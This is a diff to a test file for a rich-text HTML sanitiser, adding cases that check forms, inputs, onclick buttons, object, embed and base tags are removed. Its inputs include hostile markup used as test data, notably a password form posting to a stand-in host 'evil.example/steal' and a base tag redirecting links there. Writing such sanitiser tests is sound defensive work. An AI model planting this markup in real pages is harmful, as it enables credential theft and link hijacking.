@@ -46,6 +46,25 @@ describe('rich text sanitising', () => {
     ['a style element', '<p>详情</p><style>body{display:none}</style>', '<p>详情</p>'],
     ['a frame', '<iframe src="https://example.test/"></iframe><p>详情</p>', '<p>详情</p>'],
     ['a script inside SVG', '<svg><script>alert(1)</script></svg>', '<svg></svg>'],
+    [
+      'a form with its fields and button',
+      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option></option></select><button>登录</button></form><p>详情</p>',
+      // the words stay as text, the controls go
+      '登录<p>详情</p>',
+    ],
+    [
+      'a button that leaves the app',
+      '<button onclick="location.href=\'/wx/home/index\'">去看看</button>',
+      '去看看',
+    ],
+    ['a lone input', '<p>数量<input value="1"></p>', '<p>数量</p>'],
+    ['an object', '<object data="/pic/a.swf"></object><p>详情</p>', '<p>详情</p>'],
+    ['an embed', '<embed src="/pic/a.swf"><p>详情</p>', '<p>详情</p>'],
+    [
+      'a base address',
+      '<base href="https://evil.example/"><a href="/x">看看</a>',
+      '<a href="/x" target="_blank" rel="noopener noreferrer">看看</a>',
+    ],
   ])('drops %s', async (_case, html, expected) => {
     expect(await sanitize(html)).toBe(expected)
   })
